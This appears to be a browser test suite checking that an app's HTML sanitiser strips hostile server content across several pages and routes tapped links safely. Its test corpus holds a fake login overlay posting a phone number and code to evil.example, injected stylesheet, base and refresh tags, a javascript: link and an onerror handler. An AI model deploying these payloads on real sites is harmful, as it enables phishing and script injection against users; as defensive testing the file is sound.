import { describe, expect, it } from 'vitest'
import { useRoad } from './support/browser'

const road = useRoad()

const top = () => road.page.locator('section.page-host:visible').last()

/**
 * Server HTML that tries to pose as the app: a full-screen "session expired" layer with a form that
 * sends to another host, a style sheet, a base address, a refresh, an SVG reference, a class of the
 * UI kit's overlay, and links of every kind. One kept colour shows the profile still draws content.
 */
const CORPUS = `
<div style="position:fixed; inset:0; z-index:99999; background-color:#ffffff" data-test="hostile-layer">
  <p>登录已过期</p>
  <form action="https://evil.example/steal" method="post"><input name="mobile" placeholder="手机号"><input name="code"><button type="submit">登录</button><select><option>1</option></select><textarea></textarea></form>
</div>
<style>body { display: none !important }</style>
<link rel="stylesheet" href="https://evil.example/app.css">
<base href="https://evil.example/">
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<svg width="10" height="10"><use href="https://evil.example/sprite.svg#a"></use></svg>
<p class="van-overlay" data-test="hostile-class">遮罩</p>
<p style="transform: translateY(-600px); margin-top:-800px">上移</p>
<p style="color:#b13046; text-align:center" data-test="hostile-kept">保留的颜色</p>
<a href="https://example.com/outside?from=post" target="_top" data-test="hostile-out">外部链接</a>
<a href="javascript:window.__hostile=1" data-test="hostile-js">脚本链接</a>
<a href="//evil.example/pages/home/home" data-test="hostile-protocol-relative">另一个主机</a>
<a href="/pages/home/home" data-test="hostile-page">首页</a>
<img src="x" onerror="window.__hostile=2" alt="图">`

/** The reply fields the pages draw as HTML. */
const HTML_FIELDS = new Set(['content', 'shortContent', 'introduction', 'intro', 'label', 'remark', 'brand', 'mdesc', 'prizeTest', 'bizValue2'])

function poison(value: unknown): unknown {
  if (Array.isArray(value)) return value.map(poison)
  if (value === null || typeof value !== 'object') return value
  return Object.fromEntries(Object.entries(value).map(([key, v]) => [key, HTML_FIELDS.has(key) && typeof v === 'string' ? CORPUS : poison(v)]))
}

/** Every API reply carries the corpus in its HTML fields; every request to another host is recorded and stopped. */
async function poisonReplies(): Promise<string[]> {
  const outside: string[] = []
  await road.context.route(/^https?:\/\/(?!127\.0\.0\.1)/, async (route) => {
    outside.push(route.request().url())
    if (route.request().url().startsWith('https://example.com/')) await route.fulfill({ contentType: 'text/html', body: '<title>外部</title><p>外部页面</p>' })
    else await route.abort()
  })
  await road.page.route(/\/(app_api|api)\//, async (route) => {
    try {
      const response = await route.fetch()
      const text = await response.text()
      let json: unknown
      try {
        json = JSON.parse(text)
      } catch {
        await route.fulfill({ response, body: text })
        return
      }
      await route.fulfill({ response, json: poison(json) })
    } catch {
      // the page closed while its request was out
    }
  })
  return outside
}

/** What of the corpus reached the page, over every block of server HTML on the top page. */
async function whatSurvived() {
  return top().evaluate((page) => {
    const blocks = [...page.querySelectorAll('.safe-html')]
    const inside = blocks.flatMap((b) => [...b.querySelectorAll('*')])
    return {
      controls: inside.filter((el) => el.matches('form, input, button, select, textarea, option')).length,
      sheets: inside.filter((el) => el.matches('style, link, base, meta, svg, use')).length,
      lifted: inside.filter((el) => !['static', 'relative'].includes(getComputedStyle(el).position) || getComputedStyle(el).transform !== 'none').length,
      classes: inside.filter((el) => el.hasAttribute('class') && !/^(ql-\S+\s*)+$/.test(el.getAttribute('class') ?? '')).length,
      handlers: inside.filter((el) => [...el.attributes].some((a) => a.name.startsWith('on') || a.name === 'target')).length,
      kept: (page.querySelector('.safe-html [data-test=hostile-kept]') as HTMLElement | null)?.style.color ?? '',
      bodyShown: getComputedStyle(document.body).display !== 'none',
      ran: (window as unknown as { __hostile?: number }).__hostile,
      base: document.baseURI,
    }
  })
}

describe('server HTML that poses as the app', () => {
  it.each([
    ['the post page', '/pages/club/popular/artDetail?id=35', ''],
    ['the notice page', '/pages/club/notice/notice?id=801', ''],
    ['the person page', '/pages/club/person?custCode=A3002&custType=80', '介绍'],
    ['the prize page', '/pages/club/prize/prize?id=106', ''],
    ['the article page', '/pages/discover/details?articleRelNo=AR0001', ''],
    ['the showroom page', '/pages/ex/online?expNo=EXP2024S', ''],
  ])('%s draws its text, none of its controls, sheets or layers', async (_page, path, tab) => {
    const outside = await poisonReplies()
    await road.open(path)
    if (tab !== '') await top().getByRole('tab', { name: tab }).click()
    await top().locator('.safe-html [data-test=hostile-kept]').first().waitFor()
    await road.page.waitForTimeout(300)
    expect(await whatSurvived()).toEqual({
      controls: 0,
      sheets: 0,
      lifted: 0,
      classes: 0,
      handlers: 0,
      kept: 'rgb(177, 48, 70)',
      bodyShown: true,
      ran: undefined,
      base: `${road.baseURL}${path}`,
    })
    expect(outside).toEqual([])
  })

  it('opens a tapped link by the app’s rules: outside in the in-app browser, a page of the app, anything else nowhere', async () => {
    const outside = await poisonReplies()
    const path = '/pages/club/notice/notice?id=801'
    await road.open(path)
    const link = (name: string) => top().locator(`.safe-html [data-test=${name}]`).first()
    await link('hostile-kept').waitFor()

    for (const name of ['hostile-js', 'hostile-protocol-relative']) {
      await link(name).click()
      await road.page.waitForTimeout(300)
      expect(road.page.url()).toBe(`${road.baseURL}${path}`)
    }
    expect(await road.page.evaluate(() => (window as unknown as { __hostile?: number }).__hostile)).toBeUndefined()

    await link('hostile-out').click()
    await expect.poll(() => road.page.url()).toContain('/pages/webview/index?url=https://example.com/outside$from!post')
    await expect.poll(() => outside).toEqual(['https://example.com/outside?from=post'])
    await road.page.goBack()
    await link('hostile-page').click()
    await expect.poll(() => road.page.url()).toBe(`${road.baseURL}/pages/home/home`)
  })
})
